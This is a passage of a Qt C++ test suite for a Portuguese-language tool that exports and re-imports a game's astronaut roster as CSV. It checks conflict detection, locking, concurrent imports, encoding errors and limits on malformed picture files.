    QTest::newRow("blank rows a spreadsheet leaves are skipped") << QByteArray("rowid,Nome\r\n1,Ana Rita\r\n,\r\n,\r\n")
                                                                 << QStringList{"Ana Rita", "Bruno", "Carla"} << same;
    QTest::newRow("a name made of spaces is a name") << QByteArray("rowid,Nome\n3,\"  \"\n")
                                                     << QStringList{"Ana", "Bruno", "  "} << same;
    // The empty first line is not taken as the header; the header's semicolon sets the delimiter,
    // so the comma in "Bruno, o Alves" stays inside the name.
    QTest::newRow("a blank line before a semicolon header") << QByteArray("\r\nrowid;Nome\r\n2;Bruno, o Alves\r\n")
                                                            << QStringList{"Ana", "Bruno, o Alves", "Carla"} << same;
    // A leading single quote is dropped when the rest begins with a formula character or another
    // quote, and kept otherwise: "'=1+2" gives "=1+2", "''-3" gives "'-3", but "'Carla" stays
    // "'Carla".
    QTest::newRow("names kept as text behind a quote") << QByteArray("rowid,Nome\n1,'=1+2\n2,''-3\n3,'Carla\n")
                                                       << QStringList{"=1+2", "'-3", "'Carla"} << same;
}

void TripulacaoTest::editedCsvAppliesExactlyTheIntendedChanges()
{
    QFETCH(QByteArray, csv);
    QFETCH(QStringList, names);
    QFETCH(QStringList, photos);

    makeThreeAstronauts();
    // The photos and the other columns are read first, to show that the import writes nothing
    // beyond what the file asks for.
    const QList<QByteArray> photosBefore{photoOf(gamePath(Database), 1), photoOf(gamePath(Database), 2), photoOf(gamePath(Database), 3)};
    const QStringList restBefore = query(gamePath(Database), QStringLiteral("SELECT quote(Profissao) || quote(Valor) || quote(Notas) FROM Disponiveis"));
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));

    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    // ::names reaches the helper function; the QFETCH above declared a local QStringList called
    // names that hides it.
    QCOMPARE(::names(gamePath(Database)), names);
    for (int i = 0; i < 3; ++i) {
        // An empty entry means the record's photo must be the one it had; otherwise the blob must
        // equal the picture file's bytes, so a picture given in the CSV is stored as it is.
        const QByteArray expected = photos[i].isEmpty() ? photosBefore[i] : fileBytes(gamePath(QStringLiteral("pics/") + photos[i]));
        QCOMPARE(photoOf(gamePath(Database), i + 1), expected);
    }
    // Profissao, Valor and Notas appear in none of these files and must come through untouched.
    QCOMPARE(query(gamePath(Database), QStringLiteral("SELECT quote(Profissao) || quote(Valor) || quote(Notas) FROM Disponiveis")), restBefore);
}

namespace {

// The sheet an export into "saida" writes, and a file named after the crew file that an import
// leaves beside it; reEditedSheetImportsAgain shows that without it a second import of a re-edited
// row is refused.
const QString Sheet = QStringLiteral("saida/tripulacao.csv");
const QString Memo = QStringLiteral("stshv11.avm.importacoes");

// The exported sheet with each cell "before" of a row replaced by "after", as a player edits it.
bool editSheet(const QString &path, const QList<std::pair<QByteArray, QByteArray>> &edits)
{
    // Each edit replaces every occurrence of "\n" + before, so only text that starts a line, a
    // row's leading cells, is matched. Example: {"2,Bruno,", "2,Bruno Dias,"} turns the line
    // "2,Bruno,Piloto,..." into "2,Bruno Dias,Piloto,...". It returns false without writing as
    // soon as one edit matches nothing, and the edits made before it are then not saved either.
    QByteArray csv = fileBytes(path);
    for (const auto &[before, after] : edits) {
        if (!csv.contains("\n" + before))
            return false;
        csv.replace("\n" + before, "\n" + after);
    }
    return writeFile(path, csv);
}

} // namespace

void TripulacaoTest::reEditedSheetImportsAgain_data()
{
    QTest::addColumn<QString>("between"); // what else happens to the crew between the two imports
    QTest::addColumn<QStringList>("names"); // afterwards; empty: the second import is refused

    // Only "nothing" lets the second import through; a rename in the editor, a change the game
    // makes, or the memo file being gone all leave record 2 looking changed since the export.
    QTest::newRow("nothing") << "" << QStringList{"Ana Maria", "Bruno Dias Silva", "Carla"};
    QTest::newRow("the editor renames record 2") << "UPDATE Disponiveis SET Nome = 'Beto' WHERE rowid = 2" << QStringList();
    QTest::newRow("the game changes record 2's stress") << "UPDATE Disponiveis SET Stress = Stress + 1 WHERE rowid = 2" << QStringList();
    QTest::newRow("what the first import wrote is forgotten") << "memo" << QStringList();
}

void TripulacaoTest::reEditedSheetImportsAgain()
{
    QFETCH(QString, between);
    QFETCH(QStringList, names);

    makeThreeAstronauts();
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
    // Astronaut 2 renamed in the sheet, imported.
    QVERIFY(editSheet(gamePath(Sheet), {{"2,Bruno,", "2,Bruno Dias,"}}));
    // The first import writes record 2 and leaves the memo file; the second run of the same sheet
    // then finds record 2 already holding what its row says.
    Run result = run(m_game->path(), {QStringLiteral("importar"), Sheet});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(::names(gamePath(Database)), (QStringList{"Ana", "Bruno Dias", "Carla"}));
    QVERIFY(QFileInfo(gamePath(Memo)).isFile());
    // The same sheet imported again asks nothing: record 2 holds what its row says.
    result = run(m_game->path(), {QStringLiteral("importar"), Sheet});
    QVERIFY2(result.exitCode == 0 && result.out.contains(QStringLiteral("3 registos lidos; 0 alterados.")), qPrintable(result.err + result.out));

    if (between == QLatin1String("memo"))
        QVERIFY(QFile::remove(gamePath(Memo)));
    else if (!between.isEmpty())
        QVERIFY(exec(gamePath(Database), between));
    // Taken after the change in between, so a refused import is shown to leave the crew exactly as
    // that change left it.
    const QStringList crewBefore = query(gamePath(Database), CrewDump);
    // In the same sheet, astronaut 1 renamed, astronaut 2 renamed again, a photo for astronaut 3.
    QVERIFY(editSheet(gamePath(Sheet), {{"1,Ana,", "1,Ana Maria,"}, {"2,Bruno Dias,", "2,Bruno Dias Silva,"}}));
    QByteArray csv = fileBytes(gamePath(Sheet));
    // Carla's line ends "...,<Foto>,<fingerprint>\r\n". One step back from its LF is the CR, and
    // the last comma before that opens the fingerprint cell; when Foto is empty the character
    // before that comma is the comma opening Foto, and inserting at the second comma puts the path
    // into the Foto cell.
    const qsizetype third = csv.indexOf("\n3,Carla,");
    QVERIFY(third > 0);
    const qsizetype photoCell = csv.lastIndexOf(',', csv.indexOf('\n', third + 1) - 1);
    QVERIFY(csv.mid(photoCell - 1, 2) == ",,"); // Carla has no photo
    // The path is relative to the sheet's folder, saida/, so it reaches the game's pics/c.wmf; a
    // sheet in the game folder, such as editado.csv, names the same file "pics/c.wmf".
    csv.insert(photoCell, "../pics/c.wmf");
    QVERIFY(writeFile(gamePath(Sheet), csv));
    result = run(m_game->path(), {QStringLiteral("importar"), Sheet});

    if (names.isEmpty()) {
        QCOMPARE(result.exitCode, 1);
        QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro 3197: "))
                && result.err.contains(QStringLiteral("linha 3: o registo 2 mudou depois de o ficheiro ser exportado"))
                && result.err.contains(QStringLiteral("no editor, no jogo ou noutra importação")),
            qPrintable(result.err));
        QCOMPARE(query(gamePath(Database), CrewDump), crewBefore);
        return;
    }
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    // All three rows are written: Ana's rename, Bruno's second rename and Carla's new photo.
    QVERIFY2(result.out.contains(QStringLiteral("3 registos lidos; 3 alterados.")), qPrintable(result.out));
    QCOMPARE(::names(gamePath(Database)), names);
    QCOMPARE(photoOf(gamePath(Database), 3), m_wmf);
    QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA integrity_check")), QStringList{"ok"});
    // The backup copy is still the crew before the first import.
    QCOMPARE(::names(gamePath(Copy)), (QStringList{"Ana", "Bruno", "Carla"}));

    // And once more, after a third edit of the same row.
    QVERIFY(editSheet(gamePath(Sheet), {{"2,Bruno Dias Silva,", "2,Bruno D. Silva,"}}));
    // A third edit of the same row, on top of the second import, must be accepted as well.
    result = run(m_game->path(), {QStringLiteral("importar"), Sheet});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(::names(gamePath(Database)), (QStringList{"Ana Maria", "Bruno D. Silva", "Carla"}));
}

void TripulacaoTest::untouchedRowsAreSkippedWhateverTheRecordHolds_data()
{
    QTest::addColumn<QString>("change"); // what another program does to a record after the export
    QTest::addColumn<bool>("skipped"); // else the row asks for nothing the record does not hold

    // In the first three cases the changed record's row is left as exported, so the import reports
    // it as skipped. A photo given to a record whose Foto cell is empty is no conflict, because
    // the empty cell asks for nothing.
    QTest::newRow("renamed") << "UPDATE Disponiveis SET Nome = 'Carolina' WHERE rowid = 3" << true;
    QTest::newRow("renamed, its numbers and texts changed")
        << "UPDATE Disponiveis SET Nome = 'Carolina', Valor = 2000, Saude = 50.25, Stress = 99, Area = 'Zarya' WHERE rowid = 3" << true;
    QTest::newRow("its photo replaced") << "UPDATE Disponiveis SET Foto = X'424D00' WHERE rowid = 1" << true;
    // An empty photo cell leaves the photo as it is.
    QTest::newRow("given a photo") << "UPDATE Disponiveis SET Foto = X'424D00' WHERE rowid = 3" << false;
}

void TripulacaoTest::untouchedRowsAreSkippedWhateverTheRecordHolds()
{
    QFETCH(QString, change);
    QFETCH(bool, skipped);

    makeThreeAstronauts();
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
    QVERIFY(exec(gamePath(Database), change));
    const QStringList changed = query(gamePath(Database), CrewDump);
    // Only astronaut 2 is edited in the sheet (in a Portuguese spreadsheet's way); the others are as exported.
    QVERIFY(editSheet(gamePath(Sheet), {{"2,Bruno,", "2,Bruno Dias,"}}));
    // Saude's "87.5" becomes the quoted "87,5" wherever it appears; a decimal comma must read as
    // the same value, or the untouched rows would no longer count as left as exported.
    QVERIFY(writeFile(gamePath(Sheet), fileBytes(gamePath(Sheet)).replace(",87.5,", ",\"87,5\",")));

    const Run result = run(m_game->path(), {QStringLiteral("importar"), Sheet});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    // The message reports one skipped row when the changed record's row was skipped; in the "given
    // a photo" case it must not appear at all.
    QCOMPARE(result.out.contains(QStringLiteral("1 linhas estão como foram exportadas, mas os seus registos mudaram")), skipped);
    QVERIFY2(result.out.contains(QStringLiteral("3 registos lidos; 1 alterados.")), qPrintable(result.out));
    // Only record 2 changed, and only its name.
    QStringList expected = changed;
    // Record 2's entry is taken from after the import, so the comparison lets record 2 change and
    // nothing else; the checks below narrow that change to its name.
    expected[1] = query(gamePath(Database), CrewDump)[1];
    QCOMPARE(query(gamePath(Database), CrewDump), expected);
    QCOMPARE(::names(gamePath(Database))[1], QStringLiteral("Bruno Dias"));
    // section(u'|', 2) is the dump from the Foto field on, so everything but the row id and the
    // name must be as it was.
    QCOMPARE(expected[1].section(u'|', 2), changed[1].section(u'|', 2));
}

void TripulacaoTest::everyRefusedLineIsToldAndNothingWritten_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QStringList>("told"); // each on standard output, in this order
    QTest::addColumn<QString>("summary"); // on standard error

    QTest::newRow("three bad lines among good ones")
        << QByteArray("rowid,Nome,Foto\n1,Ana Maria,\n99,Zé,\n2,,\n3,Carla,pics/nada.bmp\n")
        << QStringList{"recusada: 'editado.csv', linha 3: Não existe o registo 99", "recusada: 'editado.csv', linha 4: Têm de dar algum nome",
               "recusada: 'editado.csv', linha 5: a foto 'pics/nada.bmp' não existe"}
        << "erro 3159: 3 linhas do ficheiro 'editado.csv' foram recusadas, cada uma dita acima. A primeira: 'editado.csv', linha 3";
    QByteArray many("rowid,Nome\n1,Ana Maria\n");
    for (int rowid = 100; rowid < 130; ++rowid)
        many += QByteArray::number(rowid) + ",Ninguém\n";
    QStringList first20;
    for (int line = 3; line < 23; ++line)
        first20 << QStringLiteral("linha %1: Não existe o registo %2").arg(line).arg(line + 97);
    first20 << QStringLiteral("... e mais 10 linhas recusadas.");
    QTest::newRow("thirty unknown records, the first twenty told") << many << first20 << "erro 3159: 30 linhas";
    QTest::newRow("a row given twice and a conflict")
        << QByteArray("rowid,Nome,Impressao\n1,Ana Maria,\n2,Bruno Dias," + QByteArray(64, '0') + "\n1,Ana Rita,\n")
        << QStringList{"linha 3: o registo 2 mudou", "linha 4: o registo 1 aparece nas linhas 2 e 4"} << "erro 3197: 2 linhas";
}

void TripulacaoTest::everyRefusedLineIsToldAndNothingWritten()
{
    QFETCH(QByteArray, csv);
    QFETCH(QStringList, told);
    QFETCH(QString, summary);

    makeThreeAstronauts();
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));
    const QByteArray before = fileBytes(gamePath(Database));
    const QStringList crew = query(gamePath(Database), CrewDump);

    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(summary) && result.err.contains(QStringLiteral("Nada foi gravado.")),
        qPrintable(result.err));
    // Each expected message is searched for from where the previous one ended, so they must appear
    // in the given order; other text between them is allowed.
    qsizetype at = 0;
    for (const QString &line : told) {
        const qsizetype found = result.out.indexOf(line, at);
        QVERIFY2(found >= 0, qPrintable(line + QStringLiteral("\n") + result.out));
        at = found + line.size();
    }
    QCOMPARE(query(gamePath(Database), CrewDump), crew);
    QCOMPARE(fileBytes(gamePath(Database)), before);
    // Record 1 was written before the first refused line: no copy is left for a write that did not happen.
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));
    // A refused import leaves no memo file either.
    QVERIFY(!QFileInfo::exists(gamePath(Memo)));
}

void TripulacaoTest::secondImportIsToldAnotherIsRunning()
{
    makeThreeAstronauts();
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome\n2,Bruno Dias\n"));
    const QByteArray before = fileBytes(gamePath(Database));
    // The lock an import holds on the game folder while it writes, held here by another process.
    QProcess holder;
    // flock takes an exclusive lock on the game folder itself and holds it while cat runs; cat
    // waits on its standard input, which is closed once the three runs are over, ending both and
    // releasing the lock.
    holder.start(QStringLiteral("flock"), {QStringLiteral("--exclusive"), m_game->path(), QStringLiteral("cat")});
    QVERIFY(holder.waitForStarted());
    // Gives flock time to take the lock before the program is started.
    QTest::qWait(300);
    const Run held = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    const Run restore = run(m_game->path(), {QStringLiteral("repor")});
    const Run verify = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
    holder.closeWriteChannel();
    QVERIFY(holder.waitForFinished(10000));

    // The import and the restore both write, so both must be refused with the same number and
    // message while the lock is held.
    for (const Run &refused : {held, restore}) {
        QCOMPARE(refused.exitCode, 1);
        QVERIFY2(isOneLine(refused.err) && refused.err.contains(QStringLiteral("erro 3218: "))
                && refused.err.contains(QStringLiteral("outra importação ou reposição está a gravar")),
            qPrintable(refused.err));
    }
    // Reading is no writing: it waits for nobody.
    QVERIFY2(verify.exitCode == 0, qPrintable(verify.err));
    QCOMPARE(fileBytes(gamePath(Database)), before);
    // With the lock gone the same import goes through, which shows that the refusal came from the
    // lock and not from the sheet.
    const Run after = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    QVERIFY2(after.exitCode == 0, qPrintable(after.err));
    QCOMPARE(::names(gamePath(Database)), (QStringList{"Ana", "Bruno Dias", "Carla"}));
}

void TripulacaoTest::concurrentImportsEndSound()
{
    QProcess maker;
    maker.start(QStringLiteral(MAKE_CREW_DB), {gamePath(Database), QStringLiteral("2000"), QStringLiteral("--photos=bmp,ico,wmf")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    const QByteArray pristine = fileBytes(gamePath(Database));
    // Two sheets of 2000 rows, each renaming every record: "Novo a 1" and on in a.csv, "Novo b 1"
    // and on in b.csv, so the first six characters of a name tell which sheet wrote it.
    for (const char *name : {"a", "b"}) {
        QByteArray csv("rowid,Nome\n");
        for (int rowid = 1; rowid <= 2000; ++rowid)
            csv += QByteArray::number(rowid) + ",Novo " + name + ' ' + QByteArray::number(rowid) + '\n';
        QVERIFY(writeFile(gamePath(QStringLiteral("%1.csv").arg(QLatin1StringView(name))), csv));
    }

    // Four rounds, with the second import started 0, 40, 80 and 120 ms after the first, so the two
    // overlap at different stages. Each round starts from the pristine crew and without a backup
    // copy.
    for (int round = 0; round < 4; ++round) {
        QVERIFY(writeFile(gamePath(Database), pristine));
        QFile::remove(gamePath(Copy));
        QProcess first;
        QProcess second;
        for (QProcess *process : {&first, &second})
            process->setWorkingDirectory(m_game->path());
        first.start(QStringLiteral(TRIPULACAO), {QStringLiteral("importar"), QStringLiteral("a.csv")});
        QTest::qSleep(round * 40);
        second.start(QStringLiteral(TRIPULACAO), {QStringLiteral("importar"), QStringLiteral("b.csv")});
        QVERIFY(first.waitForFinished(120000) && second.waitForFinished(120000));
        int applied = 0;
        for (QProcess *process : {&first, &second}) {
            const QString err = QString::fromUtf8(process->readAllStandardError());
            if (process->exitCode() == 0) {
                ++applied;
                continue;
            }
            // The one that loses is told that another import is writing, or that the file is locked.
            QVERIFY2(isOneLine(err) && (err.contains(QStringLiteral("erro 3218: ")) || err.contains(QStringLiteral("erro 3045: "))),
                qPrintable(err));
        }
        // One or both may succeed, but the crew must come wholly from one sheet: a single distinct
        // six-character prefix across all 2000 names, with no mix of rows from both.
        QVERIFY(applied >= 1);
        const QStringList crew = query(gamePath(Database), QStringLiteral("SELECT DISTINCT substr(Nome, 1, 6) FROM Disponiveis"));
        QVERIFY2(crew == QStringList{"Novo a"} || crew == QStringList{"Novo b"}, qPrintable(crew.join(u',')));
        QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA integrity_check")), QStringList{"ok"});
        // The backup copy must be a plain file with one link that holds no renamed astronaut, so
        // it is the pristine crew from before both imports, and no partial copy may be left.
        QVERIFY(isRegularFileAt(gamePath(Copy)));
        QCOMPARE(query(gamePath(Copy), QStringLiteral("SELECT count(*) FROM Disponiveis WHERE Nome LIKE 'Novo%'")), QStringList{"0"});
        QVERIFY(!QFileInfo::exists(gamePath(Copy + QStringLiteral(".part"))));
    }
}

void TripulacaoTest::exportToAReadOnlyFileSystemSaysSo()
{
    // Mounting needs root; unshare --mount gives the shell its own mount namespace, so the tmpfs
    // goes away with it.
    if (::geteuid() != 0 || QStandardPaths::findExecutable(QStringLiteral("unshare")).isEmpty())
        QSKIP("mounting a read-only file system needs root and unshare");
    makeThreeAstronauts();
    QVERIFY(QDir().mkpath(gamePath(QStringLiteral("so-leitura"))));
    // In a mount namespace of the run's own, so that the mount goes with it whatever happens.
    QProcess process;
    process.setWorkingDirectory(m_game->path());
    // The mount is made inside that namespace, then the shell replaces itself with the program,
    // which reaches the script as $0 after the -c text. Exit 77 from the shell means the mount
    // failed, and the test is skipped rather than failed.
    process.start(QStringLiteral("unshare"),
        {QStringLiteral("--mount"), QStringLiteral("--propagation"), QStringLiteral("private"), QStringLiteral("sh"), QStringLiteral("-c"),
            QStringLiteral("mount -t tmpfs -o ro,size=1m zylcrew-test so-leitura 2>/dev/null || exit 77; "
                           "exec \"$0\" exportar so-leitura/saida/tripulacao"),
            QStringLiteral(TRIPULACAO)});
    QVERIFY(process.waitForFinished(60000) && process.exitStatus() == QProcess::NormalExit);
    if (process.exitCode() == 77)
        QSKIP("no mount namespace or tmpfs here");
    const QString err = QString::fromUtf8(process.readAllStandardError());
    QCOMPARE(process.exitCode(), 1);
    // The error must say the target is on a read-only file system, and must not claim that
    // something was not found.
    QVERIFY2(isOneLine(err) && err.contains(QStringLiteral("erro 75: "))
            && err.contains(QStringLiteral("'so-leitura/saida/tripulacao': está num disco ou sistema de ficheiros só de leitura")),
        qPrintable(err));
    QVERIFY2(!err.contains(QStringLiteral("não encontrado")), qPrintable(err));
    // The tmpfs is not visible from the test's own namespace, so this lists the folder beneath it,
    // which must still be empty.
    QCOMPARE(QDir(gamePath(QStringLiteral("so-leitura"))).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList());
}

void TripulacaoTest::unwrittenColumnsAreComparedNeverWritten()
{
    makeThreeAstronauts();
    // Written by hand: the unwritten columns tell the astronaut. The fixture's Saude is 87.5; a
    // Portuguese spreadsheet writes it "87,5", the same value.
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")),
        "rowid;Nome;Profissao;Valor;Saude\r\n1;Ana Rita;Piloto;1000;87,5\r\n2;Bruno Reis;Astronauta;1000;87.5\r\n"));
    const QByteArray before = fileBytes(gamePath(Database));
    Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(result.err.contains(QStringLiteral("linha 3: o registo 2 não é o astronauta desta linha: "
                                                "Profissao no ficheiro ('Astronauta') difere da base de dados ('Piloto')")),
        qPrintable(result.err));
    QCOMPARE(fileBytes(gamePath(Database)), before);

    // Exported, a row is told by its fingerprint: a column that is never written and was edited
    // in the file is reported, and not written.
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
    // In an exported sheet the same kind of edit is accepted: the fingerprint identifies the row,
    // the name is written, and the edited Profissao and Valor are only reported.
    QByteArray csv = fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv")));
    csv.replace("2,Bruno,Piloto,1000", "2,Bruno Reis,Astronauta,999");
    QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), csv));
    result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(::names(gamePath(Database)), (QStringList{"Ana", "Bruno Reis", "Carla"}));
    // All three rows still hold the fixture's Piloto and 1000, so the 999 from the file was not
    // written.
    QCOMPARE(query(gamePath(Database), QStringLiteral("SELECT Profissao || '/' || Valor FROM Disponiveis")),
        (QStringList{"Piloto/1000", "Piloto/1000", "Piloto/1000"}));
    QVERIFY2(result.out.contains(QStringLiteral("linha 3, registo 2: Profissao no ficheiro ('Astronauta') difere da base de dados ('Piloto')")),
        qPrintable(result.out));
    QVERIFY2(result.out.contains(QStringLiteral("linha 3, registo 2: Valor no ficheiro ('999') difere")), qPrintable(result.out));
    QVERIFY2(result.out.contains(QStringLiteral("3 registos lidos; 1 alterados.")), qPrintable(result.out));
}

void TripulacaoTest::verifyTellsWhatWouldChangeAndWritesNothing()
{
    makeThreeAstronauts();
    const QByteArray before = fileBytes(gamePath(Database));
    // Row 1 renames Ana and names the BMP she already has; row 3 gives Carla the WMF; row 2
    // repeats Bruno as he is, with an empty photo cell. Two records would change, and record 2
    // must not be mentioned at all.
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome,Foto\n1,Ana Lúcia,pics/a.bmp\n3,Carla,pics/c.wmf\n2,Bruno,\n"));
    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QVERIFY2(result.out.contains(QStringLiteral("linha 2, registo 1: o nome 'Ana' passa a 'Ana Lúcia'.")), qPrintable(result.out));
    QVERIFY2(result.out.contains(QStringLiteral("linha 3, registo 3: a foto passa a ser 'pics/c.wmf'")), qPrintable(result.out));
    QVERIFY2(!result.out.contains(QStringLiteral("registo 2")), qPrintable(result.out));
    QVERIFY2(result.out.contains(QStringLiteral("3 registos lidos; 2 seriam alterados. Nada foi gravado.")), qPrintable(result.out));
    QCOMPARE(fileBytes(gamePath(Database)), before);
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));
}

void TripulacaoTest::badRowWritesNothingAndNamesItsLine_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<int>("number");
    QTest::addColumn<QString>("told");

    // Each file changes record 1 first, so that a write has happened when the bad row is met.
    QTest::newRow("unknown rowid") << QByteArray("rowid,Nome\n1,Ana Maria\n99,Zé\n") << 3159 << "linha 3: Não existe o registo 99";
    QTest::newRow("empty name") << QByteArray("rowid,Nome\r\n1,Ana Maria\r\n2,\r\n") << 3315 << "linha 3: Têm de dar algum nome";
    QTest::newRow("a fingerprint the record no longer has")
        << QByteArray("rowid,Nome,Impressao\n1,Ana Maria,\n2,Bruno Dias," + QByteArray(64, '0') + "\n") << 3197
        << "linha 3: o registo 2 mudou depois de o ficheiro ser exportado";
    QTest::newRow("written by hand, an unwritten column of another astronaut")
        << QByteArray("rowid,Nome,Profissao\n1,Ana Maria,Piloto\n2,Bruno Dias,Astronauta\n") << 3197
        << "linha 3: o registo 2 não é o astronauta desta linha: Profissao no ficheiro ('Astronauta') difere";
    QTest::newRow("a rowid given twice") << QByteArray("rowid,Nome\n1,First\n2,Bruno\n1,Second\n") << 321
                                         << "linha 4: o registo 1 aparece nas linhas 2 e 4";
    QTest::newRow("missing picture") << QByteArray("rowid,Nome,Foto\n1,Ana Maria,\n2,Bruno,pics/nada.bmp\n") << 53
                                     << "linha 3: a foto 'pics/nada.bmp' não existe";
    QTest::newRow("undecodable picture") << QByteArray("rowid,Foto\n1,pics/c.wmf\n2,pics/texto.bmp\n") << 481
                                         << "linha 3: a foto 'pics/texto.bmp' não é uma imagem";
    QTest::newRow("picture over the limits") << QByteArray("rowid,Foto\n1,pics/c.wmf\n\n2,pics/enorme.bmp\n") << 7
                                             << "linha 4: a foto 'pics/enorme.bmp' passa os limites";
    // A quote inside an unquoted cell is refused rather than taken as part of the name.
    QTest::newRow("stray quote") << QByteArray("rowid,Nome\n1,Ana Maria\n2,O\"Brien\n") << 321 << "linha 3: aspas";
    QTest::newRow("too many fields") << QByteArray("rowid,Nome\n1,Ana Maria\n2,Bruno,Reis\n") << 321 << "linha 3: a linha tem 3 campos";
    // A rowid cell must be a whole number.
    QTest::newRow("rowid not a number") << QByteArray("rowid,Nome\n1,Ana Maria\ndois,Bruno\n") << 321 << "linha 3: o rowid 'dois'";
    // The single byte after "Jo" is not valid UTF-8 there.
    QTest::newRow("name not UTF-8 (Windows-1252)") << QByteArray("rowid,Nome\n1,Ana Maria\n2,Jo\xe3o\n") << 321 << "linha 3: o nome não está em UTF-8";
    QTest::newRow("unknown column") << QByteArray("rowid,Nome,Idade\n1,Ana Maria,30\n") << 321 << "linha 1: a coluna 'Idade' não existe";
    QTest::newRow("no rowid column") << QByteArray("Nome\nAna Maria\n") << 321 << "linha 1: falta a coluna 'rowid'";
    QTest::newRow("empty file") << QByteArray() << 321 << "linha 1: o ficheiro está vazio";
    // A FIFO named like a picture; it is created in the test body and nothing ever writes to it,
    // so the import must answer with error 75 instead of waiting on it.
    QTest::newRow("a photo that is a FIFO") << QByteArray("rowid,Foto\n1,pics/c.wmf\n2,pics/canal.bmp\n") << 75
                                            << "linha 3: a foto 'pics/canal.bmp': Erro de acesso ao caminho ou ficheiro";
    // Named for its encoding, as spreadsheets save "Unicode text", with a byte order mark or without.
    const QString utf16 = QStringLiteral("rowid,Nome\r\n1,Ana Maria\r\n2,João\r\n");
    // utf16() gives the string's 16-bit units in the machine's own order; taken as bytes on a
    // little-endian host that is UTF-16LE, and swapping each byte pair below gives the big-endian
    // form.
    const QByteArray utf16le(reinterpret_cast<const char *>(utf16.utf16()), utf16.size() * 2);
    QByteArray utf16be = utf16le;
    for (qsizetype i = 0; i + 1 < utf16be.size(); i += 2)
        std::swap(utf16be[i], utf16be[i + 1]);
    QTest::newRow("UTF-16, little-endian with a byte order mark") << "\xff\xfe" + utf16le << 321
                                                                  << "linha 1: o ficheiro está em UTF-16 (little-endian), e só se lê em UTF-8";
    QTest::newRow("UTF-16, big-endian with a byte order mark") << "\xfe\xff" + utf16be << 321
                                                               << "linha 1: o ficheiro está em UTF-16 (big-endian), e só se lê em UTF-8";
    QTest::newRow("UTF-16, little-endian without a byte order mark") << utf16le << 321
                                                                     << "o ficheiro está em UTF-16 (little-endian), sem marca";
    QTest::newRow("UTF-16 after a UTF-8 byte order mark") << "\xef\xbb\xbf" + utf16le << 321 << "o ficheiro está em UTF-16";
    // The explicit length of 8 keeps the NUL bytes: a UTF-32 little-endian byte order mark
    // followed by one character.
    QTest::newRow("UTF-32 with a byte order mark") << QByteArray("\xff\xfe\0\0r\0\0\0", 8) << 321 << "o ficheiro está em UTF-32";
    // A column's name told with every character shown, and whole: a NUL once cut it short.
    QTest::newRow("a NUL in a column's name") << QByteArray("rowid,No\0me\r\n1,Ana\r\n", 20) << 321 << "a coluna 'No\\x00me' não existe";
    QTest::newRow("a header in Windows-1252") << QByteArray("rowid;Nome;Profiss\xe3o\n1;Ana Maria;Piloto\n") << 321
                                              << "linha 1: o ficheiro não está em UTF-8 (estará em Windows-1252";
    // A single name of 2 MiB, twice the limit the message names.
    QTest::newRow("a field over 1 MB") << "rowid,Nome\n1,Ana Maria\n2," + QByteArray(2 * 1024 * 1024, 'B') + "\n" << 321
                                       << "linha 3: um campo passa de 1 MB";
}

void TripulacaoTest::badRowWritesNothingAndNamesItsLine()
{
    QFETCH(QByteArray, csv);
    QFETCH(int, number);
    QFETCH(QString, told);

    makeThreeAstronauts();
    QVERIFY(writeFile(gamePath(QStringLiteral("pics/texto.bmp")), "isto não é uma imagem"));
    // Bytes 18 and 22 of a BMP hold the width and height of its info header: the 2 x 2 bitmap now
    // states 20000 x 20000, 400 million pixels, while carrying data for four, and the program must
    // refuse it as over the limits.
    QByteArray huge = makeBmp(2, 2, 0xff0000);
    qToLittleEndian<qint32>(20000, huge.data() + 18);
    qToLittleEndian<qint32>(20000, huge.data() + 22);
    QVERIFY(writeFile(gamePath(QStringLiteral("pics/enorme.bmp")), huge));
    QCOMPARE(::mkfifo(QFile::encodeName(gamePath(QStringLiteral("pics/canal.bmp"))).constData(), 0600), 0);
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));
    const QByteArray before = fileBytes(gamePath(Database));

    // Bounded: a FIFO once held the import, and the game's write lock with it, for ever.
